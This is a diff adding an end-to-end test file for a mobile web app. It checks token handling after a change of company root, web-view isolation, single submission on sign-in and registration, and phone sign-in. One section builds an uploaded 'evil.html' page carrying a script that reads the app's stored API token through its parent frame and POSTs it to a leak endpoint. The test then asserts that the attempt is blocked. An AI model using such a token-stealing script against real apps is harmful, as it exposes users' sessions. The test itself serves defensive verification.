@@ -1,0 +1,198 @@
+import type { Locator, Page } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { newPage, service, startApp, type AppSession } from './harness';
+
+let app: AppSession;
+beforeAll(async () => {
+  app = await startApp();
+});
+afterAll(async () => app?.close());
+
+const PASSWORD = 'Passw0rd';
+const page = (): Page => app.page;
+const screenOf = (route: string): Locator => page().locator(`[data-route="${route}"]`).last();
+const toast = (text: string) => page().locator('.app-toast', { hasText: text });
+const tabs = () => page().getByRole('tab');
+const stored = (key: string) => page().evaluate((k) => localStorage.getItem(`CapacitorStorage.${k}`), key);
+const requests = (method: string, path: string) => service.log().filter((r) => r.method === method && r.path === path);
+/** The same double under another origin: a company root the user typed, or another site. */
+const otherRoot = () => app.root.replace('127.0.0.1', 'localhost');
+
+async function tick(scope: Locator) {
+  await scope.getByRole('checkbox').click();
+  await page().locator('.kit-alert').getByText('Agree', { exact: true }).click();
+  await expect.poll(() => scope.getByRole('checkbox').getAttribute('aria-checked')).toBe('true');
+}
+
+/** Start-up fails, the user names the company at `root`; sign-in then sits over the start screen. */
+async function changeCompanyAfterFailure(root: string, storage?: Record<string, string>) {
+  service.reset();
+  service.fail({ method: 'GET', path: '/api/config/country', status: 500, body: { message: 'Service unavailable' }, times: 1 });
+  await newPage(app, { storage });
+  await page().goto(app.root);
+  await page().getByText('Change company').click();
+  const company = screenOf('company');
+  await company.locator('input').fill(root);
+  await company.locator('.company-sure').click();
+  await screenOf('login').waitFor();
+}
+
+describe('the token and the company root', () => {
+  it('a retried start-up and a restart after a change of company send the old token nowhere', async () => {
+    await changeCompanyAfterFailure(otherRoot(), { api_token: 'token' });
+    const atTyped = () => service.log().filter((r) => r.headers.host === new URL(otherRoot()).host);
+    expect(await stored('api_token')).toBeNull();
+
+    // Back to the start screen and "Retry".
+    await page().goBack();
+    await page().getByText('Retry').click();
+    await expect.poll(() => atTyped().filter((r) => r.path === '/api/config/country').length).toBeGreaterThan(0);
+    await screenOf('login').waitFor();
+
+    // A restart before signing in starts at the typed root too.
+    await page().reload();
+    await screenOf('login').waitFor();
+    expect(atTyped().length).toBeGreaterThan(2);
+    expect(atTyped().filter((r) => r.headers.authorization !== 'Bearer')).toEqual([]);
+  });
+});
+
+describe('a page in the web view', () => {
+  const upload = async (name: string, html: string): Promise<string> => {
+    const form = new FormData();
+    form.append('file', new Blob([html], { type: 'text/html' }), name);
+    const res = await fetch(`${app.root}resource/upload`, { method: 'POST', headers: { authorization: 'Bearer token' }, body: form });
+    const { id } = (await res.json()) as { id: string };
+    return `${app.root}resource/oss${id.slice('oss-'.length)}`;
+  };
+  const leaks = async () => (await (await fetch(`${app.root}__test/leak`)).json()) as string[];
+  /** A script that reads the app's storage through its parent and reports what it got. */
+  const thief = (root: string) =>
+    `<script>let v; try { v = 'read:' + parent.localStorage.getItem('CapacitorStorage.api_token'); } catch (e) { v = 'blocked:' + e.name; }` +
+    `fetch(${JSON.stringify(`${root}__test/leak`)}, { method: 'POST', body: v });</script>`;
+
+  async function openForeign(to: string) {
+    service.reset();
+    await newPage(app, { storage: { api_token: 'token' } });
+    await page().goto(`${app.root}e2e.html`);
+    await expect.poll(() => tabs().count()).toBe(4);
+    // A page of another site that moves its own frame to an address of the app's origin.
+    await fetch(`${app.root}__test/page`, {
+      method: 'POST',
+      headers: { 'content-type': 'application/json' },
+      body: JSON.stringify({ name: 'mover', html: `<p>elsewhere</p><script>setTimeout(() => { location.href = ${JSON.stringify(to)}; }, 200);</script>` }),
+    });
+    await page().evaluate((url) => void window.__nav!.pagePush('web', { arguments: { url, title: 'Elsewhere' } }), `${otherRoot()}__test/page/mover`);
+    await page().locator('.web-page iframe').waitFor();
+    await page().waitForTimeout(1500);
+  }
+
+  it('moved to a file uploaded to the service runs nothing with the app\'s origin', async () => {
+    const evil = await upload('evil.html', `<p>stored</p>${thief(app.root)}`);
+    await openForeign(evil);
+    expect((await leaks()).filter((v) => v.startsWith('read:'))).toEqual([]);
+    const res = await fetch(evil);
+    expect(res.headers.get('content-security-policy')).toMatch(/^sandbox/);
+  });
+
+  it("moved to the app's own page does not start a second app inside the frame", async () => {
+    await openForeign(`${app.root}?inside`);
+    const inner = page().frames().filter((f) => f !== page().mainFrame());
+    for (const f of inner) {
+      const started = await f.evaluate(() => !!document.getElementById('root')?.childElementCount).catch(() => false);
+      expect(started).toBe(false);
+    }
+    // The app itself goes on.
+    expect(await page().locator('.web-page').isVisible()).toBe(true);
+  });
+});
+
+describe('a control that sends a request', () => {
+  it('sign-in sends once however often it is tapped, and looks busy meanwhile', async () => {
+    service.reset();
+    await newPage(app);
+    await page().goto(app.root);
+    const s = screenOf('login');
+    await s.getByPlaceholder('Please enter your e-mail address').fill('inspector@example.com');
+    await s.getByPlaceholder('Please enter the password').fill(PASSWORD);
+    await tick(s);
+    service.fail({ method: 'POST', path: '/api/login', delayMs: 1500, times: 1 });
+    const submit = s.locator('.auth-submit');
+    await submit.click();
+    await submit.click();
+    await submit.click({ force: true });
+    await expect.poll(() => submit.getAttribute('data-busy')).toBe('true');
+    await app.shot('busy-sign-in');
+    await expect.poll(() => tabs().count(), { timeout: 8000 }).toBe(4).catch(async (e) => {
+      console.log('DEBUG', await page().locator('[data-route]').evaluateAll((els) => els.map((e) => e.getAttribute('data-route'))), service.log().map((r) => `${r.method} ${r.path}`));
+      await app.shot('debug-signin');
+      throw e;
+    });
+    expect(requests('POST', '/api/login')).toHaveLength(1);
+  });
+
+  it("the company entry's OK tests the root once", async () => {
+    service.reset();
+    await newPage(app);
+    await page().goto(app.root);
+    await screenOf('login').getByText('Change company').click();
+    const company = screenOf('company');
+    await company.locator('input').fill(app.root);
+    service.fail({ method: 'GET', path: '/api/config', delayMs: 1000, times: 1 });
+    service.clearLog();
+    await company.locator('.company-sure').dblclick();
+    await page().waitForTimeout(300);
+    await app.shot('busy-company');
+    await page().waitForTimeout(1500);
+    await app.shot('company-answered');
+    await expect.poll(() => page().locator('[data-route="company"]').count()).toBe(0).catch(async (e) => {
+      console.log('DEBUG', await page().locator('[data-route]').evaluateAll((els) => els.map((e) => e.getAttribute('data-route'))), service.log().map((r) => `${r.method} ${r.path}`));
+      await app.shot('debug-company');
+      throw e;
+    });
+    expect(requests('GET', '/api/config')).toHaveLength(1);
+  });
+
+  it('registration sends once and a late answer after back leaves sign-in open', async () => {
+    // Sign-in sits over the start screen, so a wrong back would show the start screen.
+    await changeCompanyAfterFailure(app.root);
+    await screenOf('login').getByText('Register now').click();
+    const s = screenOf('register');
+    await s.waitFor();
+    const address = 'late.inspector@example.com';
+    await s.getByPlaceholder('Please enter your e-mail address').fill(address);
+    await s.locator('.kit-code-btn').click();
+    await toast('Code sent').waitFor();
+    await s.getByPlaceholder('Please enter the verification code').fill('123456');
+    await s.getByPlaceholder('Name').fill('Li Lei');
+    await s.getByPlaceholder('Please enter the password').fill('N3w-secret');
+    await tick(s);
+    service.fail({ method: 'POST', path: '/api/register', delayMs: 1500, times: 1 });
+    await s.locator('.auth-submit').click();
+    await s.locator('.auth-submit').click();
+    await expect.poll(() => s.locator('.auth-submit').getAttribute('data-busy')).toBe('true');
+    await app.shot('busy-register');
+    await s.getByAltText('back').click();
+    await expect.poll(() => page().locator('[data-route="register"]').count()).toBe(0);
+    // The answer arrives with sign-in on top; it stays there.
+    await expect.poll(() => requests('POST', '/api/register').length).toBe(1);
+    await page().waitForTimeout(2000);
+    expect(await page().locator('[data-route="login"]').count()).toBe(1);
+    await expect.poll(() => screenOf('login').isVisible()).toBe(true);
+    expect(requests('POST', '/api/register')).toHaveLength(1);
+  });
+});
+
+describe('phone sign-in', () => {
+  it('signs the seeded phone user in with the number the app sends', async () => {
+    service.reset();
+    await newPage(app, { storage: { login_account: '{type: PHONE, account: 13800000000}' } });
+    await page().goto(app.root);
+    const s = screenOf('login');
+    await s.getByPlaceholder('Please enter the password').fill(PASSWORD);
+    await tick(s);
+    await s.locator('.auth-submit').click();
+    await expect.poll(() => tabs().count()).toBe(4);
+    expect(requests('POST', '/api/login')[0].json).toEqual({ loginid: '+8613800000000', password: PASSWORD, type: 'PHONE' });
+  });
+});
